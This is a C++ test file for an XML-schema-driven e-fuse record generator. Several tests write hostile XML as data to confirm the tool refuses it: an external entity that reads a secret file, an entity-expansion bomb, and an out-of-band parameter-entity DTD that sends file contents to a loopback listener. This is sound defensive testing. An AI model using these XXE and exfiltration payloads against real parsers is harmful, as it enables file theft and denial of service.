// The e-fuse tool: configurations checked against their schema become e-fuse records that the
// e-fuse commands read; templates come from the schema and validate against it.
#include "siblings/dastrel.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <regex>
#include <thread>

#include "common/format.h"
#include "siblings/cormish.h"
#include "common/tarvel.h"
#include "support/fifo.h"
#include "support/log_capture.h"
#include "support/source_files.h"
#include "support/temp_dir.h"

namespace flash {
namespace {

namespace fs = std::filesystem;
using dastrel::EFuseGen;

// Each test starts from the shipped schema and the sample configuration and writes its record into
// a fresh temporary directory, so a check that no output exists covers only the current test.
class DastrelTest : public ::testing::Test {
 protected:
  DastrelTest() {
    args.xsdfile = testing::SourceFile("tests/data/efuse/efuse.xsd");
    args.xmlfile = testing::SourceFile("tests/data/efuse/sample.xml");
    args.outfile = dir.File("efuse.bin");
  }
  // Decodes the written record with from_bytes, so a wrong length or CRC throws and fails the test
  // instead of passing with stale words.
  std::array<uint32_t, cormish::EFuseWordCount> WordsOf(const std::string& path) const {
    cormish::LPCEFuseRWCell cell("Thread0");
    cell.from_bytes(testing::ReadFileBytes(path));
    return cell.Words;
  }
  // Writes the text into the temporary directory and returns its path, so cases can build their
  // inputs inline.
  std::string Xml(const std::string& name, const std::string& text) const { return dir.Write(name, ToBytes(text)); }
  // Whether a line logged on "Dastrel" matches the regular expression `pattern`.
  bool Logged(const std::string& pattern) const {
    // Each line must match the whole pattern, so patterns start with .* to skip any prefix.
    const auto texts = logs.Texts("Dastrel");
    return std::any_of(texts.begin(), texts.end(),
                       [&](const std::string& text) { return std::regex_match(text, std::regex(pattern)); });
  }
  // Returns a test-data file as text, for tests that splice new content into the shipped schema or
  // sample.
  static std::string Shipped(const char* name) {
    std::ifstream file(testing::SourceFile(std::string("tests/data/efuse/") + name));
    return {std::istreambuf_iterator<char>(file), {}};
  }

  testing::TempDir dir;
  // Captures from construction on; tests that loop over cases clear it, so a match always belongs
  // to the current case.
  testing::LogCapture logs;
  // Loops copy these arguments for each case, so one case's paths never carry over into the next.
  Args args;
};

TEST_F(DastrelTest, SampleBecomesARecordWithSchemaDefaultsForEmptyWords) {
  ASSERT_EQ(EFuseGen::Generate(args), 0);
  std::array<uint32_t, cormish::EFuseWordCount> expected{};
  // Expected words are 0x11110000 plus the index, so word 5 is 0x11110005; word 1 is the one
  // exception.
  for (size_t i = 0; i < expected.size(); ++i) expected[i] = 0x11110000u + uint32_t(i);
  expected[1] = 0x0000A5A5;  // <word01/> takes the schema's default
  EXPECT_EQ(WordsOf(args.outfile), expected);
}

TEST_F(DastrelTest, TemplateValidatesAndGeneratesEveryDefault) {
  args.xmlfile = dir.File("template.xml");
  // CfgToXml writes a template built from the schema's defaults into xmlfile, and Generate then
  // reads that template back, so the template must itself pass validation.
  ASSERT_EQ(EFuseGen::CfgToXml(args), 0);
  ASSERT_EQ(EFuseGen::Generate(args), 0);
  // All template words are zero except word 1 and word 15, the only non-zero defaults in the
  // shipped schema.
  std::array<uint32_t, cormish::EFuseWordCount> expected{};
  expected[1] = 0x0000A5A5;
  expected[15] = 0x00000001;
  EXPECT_EQ(WordsOf(args.outfile), expected);
}

TEST_F(DastrelTest, TemplateFollowsATargetNamespaceAndANamedType) {
  // The root element lives in a target namespace and takes its sixteen words from a named complex
  // type, each word defaulting to its own index.
  const std::string xsd = Xml("ns.xsd", R"(<?xml version="1.0"?>
<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema" xmlns:f="urn:fuses" targetNamespace="urn:fuses"
           elementFormDefault="qualified">
  <xs:complexType name="Words"><xs:sequence>)" + [] {
    std::string words;
    for (int i = 0; i < 16; ++i) words += Format(R"(<xs:element name="w%d" type="xs:string" default="%d"/>)", i, i);
    return words;
  }() + R"(</xs:sequence></xs:complexType>
  <xs:element name="fuses" type="f:Words"/>
</xs:schema>
)");
  args.xsdfile = xsd;
  args.xmlfile = dir.File("ns.xml");
  ASSERT_EQ(EFuseGen::CfgToXml(args), 0);
  ASSERT_EQ(EFuseGen::Generate(args), 0);
  // Word 15 defaults to the text "15", which is read as 15, so the template had to follow both the
  // type reference and the namespace to reach that default.
  EXPECT_EQ(WordsOf(args.outfile)[15], 15u);
}

// Each refusal: its code, a log line naming the file and line, and no output file.
TEST_F(DastrelTest, RefusalsNameTheLineAndWriteNothing) {
  std::string words;
  for (int i = 0; i < 16; ++i) words += Format("  <word%02d>0x%08X</word%02d>\n", i, i, i);
  struct Case {
    const char* what;
    std::string xml;  // "" keeps the sample
    std::string xsd;  // "" keeps the shipped schema
    int code;
    std::string logged;  // a regular expression over one log line
  };
  const std::vector<Case> cases = {
      {"schema violation", "<?xml version=\"1.0\"?>\n<efuse>\n" +
                               std::regex_replace(words, std::regex("0x00000003"), "0xZZ") + "</efuse>\n",
       "", tarvel::FileCheckErr, R"(.*bad\.xml:6: .*word03.*)"},
      {"not well formed", "<?xml version=\"1.0\"?>\n<efuse>\n  <word00>\n</efuse>\n", "", tarvel::FileCheckErr,
       R"(.*bad\.xml:4: .*)"},
      {"too few words for the schema", "<?xml version=\"1.0\"?>\n<efuse>\n  <word00/>\n</efuse>\n", "",
       tarvel::FileCheckErr, R"(.*bad\.xml:2: .*Missing child.*)"},
      {"not a schema", "", "<?xml version=\"1.0\"?>\n<nothing/>\n", tarvel::FileCheckErr, R"(.*bad\.xsd:[0-9]+: .*not a schema document.*)"},
      {"missing xml", "none.xml", "", tarvel::FileNotExistErr, ".*xmlfile '.*none.xml' does not exist"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    logs.Clear();
    Args run = args;
    // "none.xml" marks a path that is never written, so that case tests a missing file rather than
    // bad content.
    if (c.xml == "none.xml") {
      run.xmlfile = dir.File("none.xml");
    } else if (!c.xml.empty()) {
      run.xmlfile = Xml("bad.xml", c.xml);
    }
    if (!c.xsd.empty()) run.xsdfile = Xml("bad.xsd", c.xsd);
    EXPECT_EQ(EFuseGen::Generate(run), c.code);
    const auto texts = logs.Texts("Dastrel");
    EXPECT_TRUE(std::any_of(texts.begin(), texts.end(),
                            [&](const std::string& text) { return std::regex_match(text, std::regex(c.logged)); }))
        << ::testing::PrintToString(texts);
    // Every case shares the fixture's outfile, so this shows that no refusal left a partial record
    // behind.
    EXPECT_FALSE(fs::exists(args.outfile));
  }
}

TEST_F(DastrelTest, ExternalEntitiesAreNotRead) {
  const std::string secret = dir.Write("secret.txt", ToBytes("0x12345678"));
  std::string words;
  for (int i = 1; i < 16; ++i) words += Format("<word%02d/>", i);
  // The internal subset declares an external entity for the file holding 0x12345678. If it were
  // expanded, word00 would hold that value, so FileCheckErr shows the entity was not read.
  args.xmlfile = Xml("entity.xml", "<?xml version=\"1.0\"?>\n<!DOCTYPE efuse [<!ENTITY s SYSTEM \"" + secret +
                                       "\">]>\n<efuse><word00>&s;</word00>" + words + "</efuse>\n");
  EXPECT_EQ(EFuseGen::Generate(args), tarvel::FileCheckErr);
  EXPECT_FALSE(fs::exists(args.outfile));
}

// No e-fuse document needs a document type declaration, and the schema compiler would expand an
// internal entity in each attribute it reads, past the parser's bounds: any declaration is
// refused before a word of it is read, in a schema as in a configuration.
TEST_F(DastrelTest, DocumentTypeDeclarationsAreRefusedAtOnce) {
  const std::string xsd = Shipped("efuse.xsd");
  const std::string xml = Shipped("sample.xml");
  // These splice points are the schema's first comment and the sample's root element, so each
  // inserted declaration lands before the root element.
  const size_t xsd_body = xsd.find("<!--");
  const size_t xml_body = xml.find("<efuse>");
  std::string uses;
  // There are 1000 attributes with 32 references each, giving 32000 uses of a 4000-character
  // entity, or 128 million characters if the entity were expanded.
  for (int i = 0; i < 1000; ++i) {
    std::string value;
    for (int use = 0; use < 32; ++use) value += "&e;";
    uses += Format("        <xs:attribute name=\"a%d\" type=\"xs:string\" default=\"%s\"/>\n", i, value.c_str());
  }
  std::string expanding = xsd.substr(0, xsd_body) + "<!DOCTYPE xs:schema [<!ENTITY e \"" + std::string(4000, 'e') +
                          "\">]>\n" + xsd.substr(xsd_body);
  // The attributes are inserted just before the first complex type in the schema closes.
  expanding.insert(expanding.find("    </xs:complexType>"), uses);
  struct Case {
    const char* what;
    std::string xsd;  // "" keeps the shipped schema
    std::string xml;  // "" keeps the sample
    std::string refused;
  };
  const std::vector<Case> cases = {
      {"an entity the schema uses 32000 times", Xml("expanding.xsd", expanding), "", "expanding\\.xsd"},
      {"a bare declaration in the configuration", "",
       Xml("declared.xml", xml.substr(0, xml_body) + "<!DOCTYPE efuse>\n" + xml.substr(xml_body)), "declared\\.xml"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    logs.Clear();
    Args run = args;
    if (!c.xsd.empty()) run.xsdfile = c.xsd;
    if (!c.xml.empty()) run.xmlfile = c.xml;
    const auto start = std::chrono::steady_clock::now();
    EXPECT_EQ(EFuseGen::Generate(run), tarvel::FileCheckErr);
    // The one-second limit shows that the declaration is refused before any expansion takes place.
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(1));
    // Two lines are expected: one naming the document as using what is not read, and one giving
    // the declaration as the reason the load was refused.
    EXPECT_TRUE(Logged("EFuseGen: '.*" + c.refused +
                       "' uses what is not read: another document or a document type declaration"));
    EXPECT_TRUE(Logged("EFuseGen: refused to load '.*" + c.refused + "': document type declarations are not read"))
        << ::testing::PrintToString(logs.Texts("Dastrel"));
    EXPECT_FALSE(fs::exists(args.outfile));
  }
}

// A TCP listener on 127.0.0.1 for the test's lifetime: it takes every connection, keeps what
// was sent first and closes it, so a client that reached it neither hangs nor goes unseen.
class LocalListener {
 public:
  // Binding port 0 on loopback lets the system pick a free port, which getsockname reads back. Any
  // failure throws before the serving thread starts.
  LocalListener() : fd_(socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0)) {
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t length = sizeof address;
    if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || listen(fd_, 8) != 0 ||
        getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0) {
      throw std::runtime_error("cannot listen on 127.0.0.1");
    }
    port_ = ntohs(address.sin_port);
    thread_ = std::thread([this] { Serve(); });
  }
  // Serve checks stop_ once per 50 ms poll, so the join waits for at most one poll plus any
  // one-second wait on a client in progress.
  ~LocalListener() {
    stop_ = true;
    thread_.join();
    close(fd_);
  }
  std::string Url(const std::string& name) const { return Format("http://127.0.0.1:%d/%s", port_, name.c_str()); }
  // Returns a copy taken under the lock, because Serve appends from its own thread.
  std::vector<std::string> Requests() const {
    std::lock_guard lock(mutex_);
    return requests_;
  }

 private:
  // Each accepted client gets up to one second to send; at most 511 bytes are kept and then the
  // connection is closed. A client that sends nothing still adds an empty entry, so any contact
  // shows up in Requests.
  void Serve() {
    while (!stop_) {
      pollfd waiting{fd_, POLLIN, 0};
      if (poll(&waiting, 1, 50) <= 0) continue;
      const int client = accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
      if (client < 0) continue;
      char request[512] = {};
      pollfd sent{client, POLLIN, 0};
      const ssize_t got = poll(&sent, 1, 1000) > 0 ? recv(client, request, sizeof request - 1, 0) : 0;
      close(client);
      std::lock_guard lock(mutex_);
      // A failed recv returns -1, which is clamped to zero, so the entry is empty instead of being
      // built with a negative length.
      requests_.emplace_back(request, got > 0 ? size_t(got) : 0);
    }
  }

  int fd_;
  int port_ = 0;
  // Atomic because the destructor sets it while Serve reads it on the other thread.
  std::atomic<bool> stop_{false};
  std::thread thread_;
  // Mutable so that the const Requests can lock it.
  mutable std::mutex mutex_;
  std::vector<std::string> requests_;
};

// The shipped schema with its word type in a sibling schema that it includes.
class IncludedSchemaTest : public DastrelTest {
 protected:
  // Cuts the first simple type out of the shipped schema and leaves a %s placeholder where it
  // stood. Each test fills the placeholder with an include, import or redefine element.
  IncludedSchemaTest() {
    const std::string text = Shipped("efuse.xsd");
    const size_t type_start = text.find("  <xs:simpleType");
    // 17 is the length of "</xs:simpleType>\n", so the cut ends just after the closing tag's
    // newline.
    const size_t type_end = text.find("</xs:simpleType>\n") + 17;
    word_type_ = text.substr(type_start, type_end - type_start);
    top_ = text.substr(0, type_start) + "%s" + text.substr(type_end);
    // Every test in this fixture generates from top.xsd in the temporary directory, so Top must be
    // called before Generate.
    args.xsdfile = dir.File("top.xsd");
  }
  // The top schema with `references` where the word type was.
  void Top(const std::string& references) const {
    Xml("top.xsd", std::regex_replace(top_, std::regex("%s"), references));
  }
  // The sibling schema that holds the word type, after `prolog`.
  std::string Words(const std::string& prolog = "", const std::string& annotation = "") const {
    // Writes word.xsd beside the top schema. The prolog goes between the XML declaration and the
    // root element, where a document type declaration stands, and the annotation goes before the
    // word type.
    return Xml("word.xsd", "<?xml version=\"1.0\"?>\n" + prolog +
                               "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">\n" + annotation +
                               word_type_ + "</xs:schema>\n");
  }
  std::string word_type_;
  std::string top_;
};

TEST_F(IncludedSchemaTest, ALocalSiblingSchemaIsIncluded) {
  Words();
  // The bare relative location resolves to word.xsd beside top.xsd.
  Top(R"(  <xs:include schemaLocation="word.xsd"/>
)");
  EXPECT_EQ(EFuseGen::Generate(args), 0);
  EXPECT_EQ(WordsOf(args.outfile)[1], 0x0000A5A5u);
  args.xmlfile = dir.File("template.xml");
  // The template path must resolve the same include as generation does.
  EXPECT_EQ(EFuseGen::CfgToXml(args), 0);
}

// Nothing a schema names on the network is fetched, by any of the three ways a schema takes
// in another.
TEST_F(IncludedSchemaTest, RemoteSchemasAreNeverFetched) {
  LocalListener listener;
  Words();
  const std::string remote = listener.Url("word.xsd");
  // Three references are tried: an include of the remote copy, a local include next to an import
  // of the remote copy, and a redefine of the remote copy.
  for (const std::string& reference :
       {R"(  <xs:include schemaLocation=")" + remote + R"("/>
)",
        R"(  <xs:include schemaLocation="word.xsd"/>
  <xs:import namespace="urn:other" schemaLocation=")" + remote + R"("/>
)",
        R"(  <xs:redefine schemaLocation=")" + remote + R"("/>
)"}) {
    SCOPED_TRACE(reference);
    logs.Clear();
    Top(reference);
    EXPECT_EQ(EFuseGen::Generate(args), tarvel::FileCheckErr);
    EXPECT_TRUE(
        Logged("EFuseGen: '.*top\\.xsd' uses what is not read: another document or a document type declaration"));
    // The remote location is named in the refusal, so it was turned down by its scheme and not by
    // a failed fetch.
    EXPECT_TRUE(Logged("EFuseGen: refused to load '" + remote + "': only local files are read"));
    EXPECT_FALSE(fs::exists(args.outfile));
  }
  // The listener recorded no connection at all, not even one that sent nothing.
  EXPECT_EQ(listener.Requests(), std::vector<std::string>{});
}

// A local schema cannot use a DTD to read other files, nor send what it read anywhere.
TEST_F(IncludedSchemaTest, EntitiesOfAnIncludedSchemaAreNotRead) {
  LocalListener listener;
  Top(R"(  <xs:include schemaLocation="word.xsd"/>
)");
  dir.Write("secret.txt", ToBytes("the-secret"));
  // The sibling DTD builds a parameter entity whose system URL points at the listener and carries
  // the secret file's text, so reading it would show up as a request.
  dir.Write("send.dtd", ToBytes("<!ENTITY % build \"<!ENTITY &#x25; leak SYSTEM '" + listener.Url("?%secret;") +
                                "'>\">\n%build;\n%leak;\n"));
  struct Case {
    const char* what;
    std::string prolog;
    std::string annotation;
  };
  const std::vector<Case> cases = {
      {"a parameter entity that sends a file away",
       "<!DOCTYPE xs:schema [\n<!ENTITY % secret SYSTEM \"secret.txt\">\n<!ENTITY % send SYSTEM \"send.dtd\">\n"
       "%send;\n]>\n",
       ""},
      {"an external entity in the schema's text",
       "<!DOCTYPE xs:schema [\n<!ENTITY secret SYSTEM \"secret.txt\">\n]>\n",
       "<xs:annotation><xs:documentation>&secret;</xs:documentation></xs:annotation>\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    logs.Clear();
    Words(c.prolog, c.annotation);
    EXPECT_EQ(EFuseGen::Generate(args), tarvel::FileCheckErr);
    // The refusal names word.xsd, so the top schema's include was followed and only the included
    // document's declaration was refused.
    EXPECT_TRUE(Logged("EFuseGen: refused to load '.*word\\.xsd': document type declarations are not read"))
        << ::testing::PrintToString(logs.Texts("Dastrel"));
    EXPECT_FALSE(fs::exists(args.outfile));
  }
  EXPECT_EQ(listener.Requests(), std::vector<std::string>{});
}

// A FIFO, as the configuration or as a schema it includes, fails at once instead of waiting
// for a writer.
TEST_F(IncludedSchemaTest, FifosFailAtOnce) {
  const std::string fifo = testing::MakeFifo(dir.File("word.fifo"));
  Words();
  Top(R"(  <xs:include schemaLocation="word.xsd"/>
)");
  args.xmlfile = fifo;
  // The configuration is checked for being a regular file before it is opened, which gives
  // FileNotExistErr with no wait for a writer.
  EXPECT_EQ(testing::ReturnsAtOnce(fifo, [&] { return EFuseGen::Generate(args); }), tarvel::FileNotExistErr);
  EXPECT_TRUE(logs.Contains("EFuseGen: xmlfile '" + fifo + "' is not a regular file"));

  args.xmlfile = testing::SourceFile("tests/data/efuse/sample.xml");
  // This time the FIFO is reached through the schema's include, where it is refused as a load and
  // reported as FileCheckErr.
  Top(R"(  <xs:include schemaLocation="word.fifo"/>
)");
  EXPECT_EQ(testing::ReturnsAtOnce(fifo, [&] { return EFuseGen::Generate(args); }), tarvel::FileCheckErr);
  EXPECT_TRUE(Logged("EFuseGen: refused to load '.*word\\.fifo': not a regular file"));
}

TEST_F(DastrelTest, TemplateRefusals) {
  args.xmlfile = dir.File("template.xml");
  args.xsdfile = Xml("nodefault.xsd", R"(<?xml version="1.0"?>
<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema">
  <xs:element name="efuse"><xs:complexType><xs:sequence>
    <xs:element name="word00" type="xs:string"/>
  </xs:sequence></xs:complexType></xs:element>
</xs:schema>
)");
  EXPECT_EQ(EFuseGen::CfgToXml(args), tarvel::FileCheckErr);
  EXPECT_TRUE(logs.Contains(Format("EFuseGen: %s:4: every e-fuse word needs a name and a default", args.xsdfile.c_str())));
  args.xsdfile = dir.File("none.xsd");
  EXPECT_EQ(EFuseGen::CfgToXml(args), tarvel::FileNotExistErr);
  args.xsdfile = testing::SourceFile("tests/data/efuse/efuse.xsd");
  // The template's folder does not exist, so CfgToXml cannot write the template.
  args.xmlfile = dir.File("none/template.xml");
  EXPECT_EQ(EFuseGen::CfgToXml(args), tarvel::FileNotExistErr);
  // Neither refusal leaves a template at the path the first call aimed at.
  EXPECT_FALSE(fs::exists(dir.File("template.xml")));
}

}  // namespace
}  // namespace flash
